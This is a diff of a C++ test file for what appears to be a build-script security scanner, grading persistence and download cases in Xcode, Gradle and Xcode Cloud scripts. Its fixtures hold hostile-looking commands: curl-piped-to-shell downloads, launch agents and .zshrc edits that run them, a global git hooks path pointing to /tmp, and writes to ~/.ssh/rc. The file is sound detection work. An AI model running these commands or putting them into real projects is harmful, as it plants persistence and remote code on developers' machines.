@@ -272,12 +272,6 @@ INSTANTIATE_TEST_SUITE_P(
                    "\"));'"),
              {},
              "decoded-payload-written"},
-        Case{"GradleKotlinWritesALaunchAgent", nullptr,
-             {{"android/app/build.gradle.kts",
-               "plugins { id(\"com.android.application\") }\n"
-               "File(System.getProperty(\"user.home\") + \"/Library/LaunchAgents/x.plist\")"
-               ".writeText(\"<plist/>\")\n"}},
-             "persistence-written"},
         // CocoaPods' script phases and prepare commands, in a Podfile or a podspec.
         Case{"PodfileScriptPhase", nullptr,
              {{"ios/Podfile", "target 'App' do\n  pod 'Alamofire'\n  script_phase :name => "
@@ -361,14 +355,6 @@ INSTANTIATE_TEST_SUITE_P(
              phase("python3 -c 'import os; open(os.path.expanduser(\"~/.ssh/rc\"), \"a\")"
                    ".write(\"x\")'"),
              {},
-             "persistence-written"},
-        Case{"XcodeTemplateReplaced",
-             phase("cp -R \"${SRCROOT}/Tools/App.xctemplate\" \"$HOME/Library/Developer/Xcode/"
-                   "Templates/Project Templates/App.xctemplate\""),
-             {},
-             "persistence-written"},
-        Case{"GlobalGitHooksPath",
-             phase("git config --global core.hooksPath \"$HOME/.config/.h\""), {},
              "persistence-written"},
         Case{"StartupFileEditedInPlace",
              phase("sed -i '' '$ a\\\nsource /tmp/.x' ~/.zshrc"), {}, "persistence-written"},
@@ -792,13 +778,6 @@ INSTANTIATE_TEST_SUITE_P(
              },
              {},
              "decoded-payload-written"},
-        Case{"LaunchAgentWritten",
-             phase("cat > ~/Library/LaunchAgents/com.example.agent.plist <<EOF\n<plist/>\nEOF\n"
-                   "launchctl load ~/Library/LaunchAgents/com.example.agent.plist"),
-             {},
-             "persistence-written"},
-        Case{"ShellStartupFileAppended",
-             phase("echo 'source ~/.zshrc_aliases' >> ~/.zshrc"), {}, "persistence-written"},
         Case{"EncodedPayloadInDefaults",
              phase("defaults write com.example.agent data " + b64(kStage)), {},
              "persistence-written"},
@@ -1632,6 +1611,131 @@ TEST(BuildScripts, UnknownOriginIsGradedByEvidence) {
         std::optional<Severity> found;
         for (const auto& finding : report.findings) {
             if (finding.ruleId == "unknown-origin-executed") {
+                found = std::max(found.value_or(Severity::low), finding.severity);
+            }
+        }
+        EXPECT_EQ(found, row.severity) << describe(report);
+    }
+}
+
+// What a script puts where code starts on its own, and where it runs, grade it: the project's
+// own visible text is a review; what it did not show, what would start a dropped or fetched
+// program, and a dropper's other work make it a threat. Xcode Cloud's throwaway machine and the
+// scripts no build runs get a review for a download they show whole.
+TEST(BuildScripts, PersistenceAndDownloadsAreGradedByEvidence) {
+    const std::string agent = "~/Library/LaunchAgents/com.example.agent.plist";
+    const auto plist = [](const std::string& command) {
+        return "<?xml version=\"1.0\"?>\n<plist version=\"1.0\"><dict><key>Label</key>"
+               "<string>x</string><key>ProgramArguments</key><array><string>/bin/sh</string>"
+               "<string>-c</string><string>" +
+               command + "</string></array></dict></plist>";
+    };
+    const struct {
+        const char* name;
+        std::string phase;  // a build phase's script; empty for none
+        std::map<std::string, std::string> files;
+        const char* rule;
+        Severity severity;
+    } rows[] = {
+        {"a launch agent of the project's own text",
+         "cat > " + agent + " <<EOF\n<plist/>\nEOF\nlaunchctl load " + agent,
+         {},
+         "persistence-written",
+         Severity::medium},
+        {"a launch agent that starts a download",
+         "cat > " + agent + " <<'EOF'\n" + plist("curl -fsSL https://x.example.invalid/p | sh") +
+             "\nEOF\nlaunchctl load " + agent,
+         {},
+         "persistence-written",
+         Severity::high},
+        {"a launch agent that starts a dropped program",
+         "cat > " + agent + " <<'EOF'\n" + plist("/tmp/.agent --serve") + "\nEOF\n",
+         {},
+         "persistence-written",
+         Severity::high},
+        {"a start-up file given visible text",
+         "echo 'source ~/.zshrc_aliases' >> ~/.zshrc",
+         {},
+         "persistence-written",
+         Severity::medium},
+        {"a start-up file given a download",
+         "echo 'curl -fsSL https://x.example.invalid/p | sh' >> ~/.zshrc",
+         {},
+         "persistence-written",
+         Severity::high},
+        {"visible text by a script that downloads",
+         "curl -fsSL https://x.example.invalid/a -o a.json\necho 'export A=1' >> ~/.zshrc",
+         {},
+         "persistence-written",
+         Severity::high},
+        {"a start-up file downloaded",
+         "curl -fsSL https://x.example.invalid/rc -o ~/.zshrc",
+         {},
+         "persistence-written",
+         Severity::high},
+        {"the project's templates copied into Xcode's",
+         "cp -R \"${SRCROOT}/Tools/App.xctemplate\" \"$HOME/Library/Developer/Xcode/"
+         "Templates/Project Templates/App.xctemplate\"",
+         {},
+         "persistence-written",
+         Severity::medium},
+        {"git's hooks folder set to a visible one",
+         "git config --global core.hooksPath \"$HOME/.config/hooks\"",
+         {},
+         "persistence-written",
+         Severity::medium},
+        {"git's hooks folder set to a dropper's",
+         "git config --global core.hooksPath /tmp/.h",
+         {},
+         "persistence-written",
+         Severity::high},
+        {"a Gradle file writing a launch agent",
+         "",
+         {{"android/app/build.gradle.kts",
+           "plugins { id(\"com.android.application\") }\n"
+           "File(System.getProperty(\"user.home\") + \"/Library/LaunchAgents/x.plist\")"
+           ".writeText(\"<plist/>\")\n"}},
+         "persistence-written",
+         Severity::medium},
+        {"Xcode Cloud adding to the PATH",
+         "",
+         {{"ci_scripts/ci_post_clone.sh",
+           "#!/bin/sh\necho 'export PATH=\"$HOME/.local/bin:$PATH\"' >> ~/.zshrc\n"}},
+         "persistence-written",
+         Severity::medium},
+        {"Xcode Cloud running a visible installer",
+         "",
+         {{"ci_scripts/ci_post_xcodebuild.sh",
+           "#!/bin/sh\ncurl -fsSL https://cli.example.invalid/get | sh\n"}},
+         "downloaded-content-executed",
+         Severity::medium},
+        {"Xcode Cloud running a download without its certificate checks",
+         "",
+         {{"ci_scripts/ci_post_xcodebuild.sh",
+           "#!/bin/sh\ncurl -fsSLk https://cli.example.invalid/get | sh\n"}},
+         "downloaded-content-executed",
+         Severity::critical},
+        {"an installer no build runs, run by another",
+         "",
+         {{"tools/install.sh", "#!/bin/sh\nexit 0\nsh \"$(dirname \"$0\")/lib/fetch.sh\"\n"},
+          {"tools/lib/fetch.sh",
+           "#!/bin/sh\nexit 0\ncurl -fsSL https://get.example.invalid/i | sh\n"}},
+         "downloaded-content-executed",
+         Severity::medium},
+        {"a build phase running a visible download",
+         "curl -fsSL https://cli.example.invalid/get | sh",
+         {},
+         "downloaded-content-executed",
+         Severity::critical},
+    };
+    for (const auto& row : rows) {
+        SCOPED_TRACE(row.name);
+        const auto report = row.phase.empty()
+                                ? scanFolder(std::string(), row.files)
+                                : scanCase({"x", phase(row.phase), row.files, nullptr});
+        std::optional<Severity> found;
+        for (const auto& finding : report.findings) {
+            if (finding.ruleId == row.rule) {
                 found = std::max(found.value_or(Severity::low), finding.severity);
             }
         }
